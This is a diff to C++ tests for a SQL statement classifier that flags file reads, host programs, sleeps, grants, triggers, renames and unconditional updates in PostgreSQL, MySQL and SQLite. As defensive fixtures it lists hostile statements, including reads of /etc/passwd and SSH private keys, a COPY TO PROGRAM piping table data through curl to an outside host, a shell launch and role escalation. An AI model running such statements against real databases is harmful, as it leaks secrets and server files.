@@ -30,8 +30,9 @@ TEST(ReadsOnly, ThreeEngines) {
       {PG, "SELECT 1 /*!50000 INTO OUTFILE 'x' */", true},  // only a comment here
       {My, "SELECT 1 /* INTO OUTFILE 'x' */, 'GET_LOCK(1)' -- GET_LOCK('a', 1)\n", true},
       {My, "SELECT /*+ MAX_EXECUTION_TIME(1000) */ * FROM t", true},
-      {My, "SELECT IS_FREE_LOCK('a'), SLEEP(0), LASTVAL(s)", true},
-      {Lite, "SELECT load_extension FROM t; SELECT readfile('x')", true},
+      {My, "SELECT IS_FREE_LOCK('a'), LASTVAL(s), sleep, benchmark FROM t", true},
+      {PG, "SELECT pg_sleep, pg_read_file FROM t; SELECT 'pg_ls_dir(''/'')'", true},
+      {Lite, "SELECT load_extension, readfile FROM t", true},
       // executable comments are code in MySQL and MariaDB
       {My, "SELECT 1 /*!50000 INTO OUTFILE 'out.txt' */", false},
       {My, "SELECT 1 /*!INTO OUTFILE 'out.txt' */", false},
@@ -55,6 +56,26 @@ TEST(ReadsOnly, ThreeEngines) {
       {PG, "SELECT query_to_xml('DELETE FROM t RETURNING 1', true, false, '')", false},
       {PG, "WITH a AS (SELECT 1) SELECT pg_reload_conf()", false},
       {PG, "SELECT 1; SELECT pg_rotate_logfile()", false},
+      // files of the server, read
+      {PG, "SELECT pg_read_file('/etc/passwd')", false},
+      {PG, "SELECT pg_catalog.pg_read_file('postgresql.conf', 0, 100, true)", false},
+      {PG, "SELECT encode(PG_READ_BINARY_FILE('/etc/passwd'), 'escape')", false},
+      {PG, "SELECT * FROM pg_ls_dir('.') AS f", false},
+      {PG, "SELECT (pg_stat_file('pg_hba.conf')).size", false},
+      {PG, "SELECT * FROM pg_ls_logdir()", false},
+      {PG, "SELECT \"pg_ls_waldir\"()", false},
+      {PG, "SELECT pg_current_logfile()", false},
+      // and sleeps that hold the session
+      {PG, "SELECT pg_sleep(600)", false},
+      {PG, "SELECT pg_sleep_for('1 hour')", false},
+      {PG, "SELECT pg_catalog.pg_sleep_until('tomorrow')", false},
+      {My, "SELECT LOAD_FILE('/etc/passwd')", false},
+      {My, "select hex(load_file(0x2f6574632f706173737764))", false},
+      {My, "SELECT SLEEP(600)", false},
+      {My, "SELECT BENCHMARK(100000000, MD5('x'))", false},
+      {My, "SELECT MASTER_POS_WAIT('log', 4)", false},
+      {Lite, "SELECT readfile('/home/u/.ssh/id_ed25519')", false},
+      {Lite, "SELECT name FROM fsdir('/home')", false},
       {My, "SELECT GET_LOCK('a', 10)", false},
       {My, "select `release_lock`('a'), 1", false},
       {My, "SELECT RELEASE_ALL_LOCKS()", false},
@@ -140,6 +161,106 @@ TEST(WriteGates, OpaqueAndEveryRow) {
   for (const WriteCase& c : cases) {
     EXPECT_EQ(Opaque(c.flavor, c.text), c.opaque) << "flavour " << int(c.flavor) << ": " << c.text;
     EXPECT_EQ(EveryRow(c.flavor, c.text), c.everyRow) << "flavour " << int(c.flavor) << ": " << c.text;
+  }
+}
+
+struct GateCase {
+  Flavor flavor;
+  std::string text;
+  // Which of the gates below hold: C ConstantWhere, G Grants, T
+  // CreatesTrigger, R Renames, H HostFiles.
+  std::string gates;
+};
+
+TEST(WriteGates, ConstantWhereGrantsTriggersRenamesAndHostFiles) {
+  const GateCase cases[] = {
+      // a WHERE that names no column is the same for every row
+      {PG, "UPDATE t SET a = 1 WHERE 1 = 1", "C"},
+      {PG, "DELETE FROM t WHERE true", "C"},
+      {PG, "delete from t where TRUE returning *", "C"},
+      {PG, "DELETE FROM t WHERE NOT false", "C"},
+      {PG, "UPDATE t SET a = 1 WHERE 'x' = 'x'", "C"},
+      {PG, "UPDATE t SET a = 1 WHERE (1 = 1)", "C"},
+      {PG, "UPDATE t SET a = 1 WHERE id = 3 OR 1 = 1", "C"},
+      {PG, "UPDATE t SET a = 1 WHERE (id = 3 OR (2 > 1))", "C"},
+      {PG, "UPDATE t SET a = 1 WHERE now() > DATE '2000-01-01'", "C"},
+      {PG, "UPDATE t SET a = 1 WHERE 1::boolean IS NOT NULL", "C"},
+      {PG, "UPDATE t SET a = 1 WHERE current_user = 'me'", "C"},
+      {PG, "DELETE FROM t WHERE $1", "C"},
+      {PG, "WITH d AS (DELETE FROM t WHERE 1 = 1 RETURNING *) SELECT count(*) FROM d", "C"},
+      {PG, "EXPLAIN ANALYZE UPDATE t SET a = 1 WHERE true", "C"},
+      {My, "UPDATE t SET a = 1 WHERE 1", "C"},
+      {My, "DELETE FROM t WHERE 1 LIMIT 10", "C"},
+      {My, "DELETE FROM t WHERE id = 3 || 1", "C"},
+      {My, "UPDATE t SET a = 1 WHERE @x = @x", "C"},
+      {Lite, "DELETE FROM t WHERE 1", "C"},
+      {Lite, "UPDATE t SET a = 1 WHERE 1 IN (1, 2)", "C"},
+      // a WHERE that names a column, on its own or in every branch
+      {PG, "UPDATE t SET a = 1 WHERE id = 1", ""},
+      {PG, "UPDATE t SET a = 1 WHERE id = 1 AND 1 = 1", ""},
+      {PG, "UPDATE t SET a = 1 WHERE (id = 1 OR id = 2) AND true", ""},
+      {PG, "UPDATE t SET a = 1 WHERE \"id\" = 1", ""},
+      {PG, "DELETE FROM t WHERE t.id IN (SELECT 1)", ""},
+      {PG, "UPDATE t SET a = (SELECT 1 WHERE true) WHERE id = 2", ""},
+      {PG, "SELECT * FROM t WHERE true", ""},
+      {PG, "WITH s AS (SELECT 1 WHERE true) DELETE FROM t WHERE id = 4", ""},
+      {My, "DELETE FROM t WHERE `id` = 1 || `id` = 2", ""},
+      {PG, "DELETE FROM t WHERE a || 'x' = 'bx'", ""},
+      {Lite, "DELETE FROM t WHERE rowid = 1", ""},
+      // privileges, users and roles
+      {PG, "GRANT ALL ON t TO PUBLIC", "G"},
+      {PG, "revoke select on t from u", "G"},
+      {PG, "CREATE ROLE r LOGIN PASSWORD 'p'", "G"},
+      {PG, "ALTER USER u PASSWORD 'p'", "G"},
+      {PG, "ALTER DEFAULT PRIVILEGES GRANT SELECT ON TABLES TO u", "G"},
+      {PG, "SET ROLE postgres", "G"},
+      {PG, "SET SESSION AUTHORIZATION postgres", "G"},
+      {My, "CREATE USER IF NOT EXISTS 'u'@'%' IDENTIFIED BY 'p'", "G"},
+      {My, "RENAME USER 'a'@'%' TO 'b'@'%'", "GR"},
+      {My, "SET PASSWORD FOR 'u'@'%' = PASSWORD('p')", "G"},
+      {My, "CREATE TABLE user_log (user text)", ""},
+      {PG, "SET search_path = app, public", ""},
+      // triggers, rules and events
+      {PG, "CREATE TRIGGER g AFTER UPDATE ON t FOR EACH ROW EXECUTE FUNCTION f()", "T"},
+      {PG, "CREATE OR REPLACE CONSTRAINT TRIGGER g AFTER INSERT ON t FOR EACH ROW EXECUTE FUNCTION f()", "T"},
+      {PG, "CREATE EVENT TRIGGER g ON ddl_command_start EXECUTE FUNCTION f()", "T"},
+      {PG, "CREATE RULE r AS ON INSERT TO t DO INSTEAD NOTHING", "T"},
+      {My, "CREATE DEFINER = `root`@`localhost` TRIGGER g BEFORE INSERT ON t FOR EACH ROW SET NEW.a = 1", "T"},
+      {My, "CREATE EVENT e ON SCHEDULE EVERY 1 HOUR DO DELETE FROM t", "T"},
+      {Lite, "CREATE TEMP TRIGGER IF NOT EXISTS g AFTER DELETE ON t BEGIN SELECT 1; END", "T"},
+      {PG, "CREATE TABLE trigger_events (event text, rule text)", ""},
+      {My, "CREATE FUNCTION trigger_count() RETURNS INT RETURN 1", ""},
+      // renames
+      {PG, "ALTER TABLE t RENAME TO u", "R"},
+      {PG, "ALTER TABLE t RENAME COLUMN a TO b", "R"},
+      {PG, "ALTER INDEX i RENAME TO j", "R"},
+      {My, "RENAME TABLE t TO u", "R"},
+      {My, "ALTER TABLE t CHANGE COLUMN a b INT", "R"},
+      {Lite, "ALTER TABLE t RENAME COLUMN a TO b", "R"},
+      {PG, "ALTER TABLE t ADD COLUMN renamed_at timestamptz", ""},
+      {PG, "ALTER TABLE t ADD CHECK (a IN ('rename'))", ""},
+      // programs and files of the host
+      {PG, "COPY t TO PROGRAM 'curl -d @- http://x'", "H"},
+      {PG, "copy (SELECT 1) to program 'sh'", "H"},
+      {PG, "COPY t FROM '/etc/passwd'", "H"},
+      {PG, "COPY t FROM STDIN", ""},
+      {My, "SELECT * FROM t INTO OUTFILE '/tmp/x'", "H"},
+      {My, "SELECT a INTO DUMPFILE '/tmp/x' FROM t", "H"},
+      {My, "LOAD DATA INFILE '/etc/passwd' INTO TABLE t", "H"},
+      {My, "LOAD DATA LOCAL INFILE '/home/u/.ssh/id_rsa' INTO TABLE t", "H"},
+      {Lite, "ATTACH DATABASE '/tmp/x.db' AS x", "H"},
+      {Lite, "VACUUM INTO '/tmp/copy.db'", "H"},
+      {Lite, "VACUUM", ""},
+      {PG, "INSERT INTO t VALUES (1)", ""},
+  };
+  for (const GateCase& c : cases) {
+    SCOPED_TRACE(testing::Message() << "flavour " << int(c.flavor) << ": " << c.text);
+    auto has = [&](char g) { return c.gates.find(g) != std::string::npos; };
+    EXPECT_EQ(ConstantWhere(c.flavor, c.text), has('C'));
+    EXPECT_EQ(Grants(c.flavor, c.text), has('G'));
+    EXPECT_EQ(CreatesTrigger(c.flavor, c.text), has('T'));
+    EXPECT_EQ(Renames(c.flavor, c.text), has('R'));
+    EXPECT_EQ(HostFiles(c.flavor, c.text), has('H'));
   }
 }
 
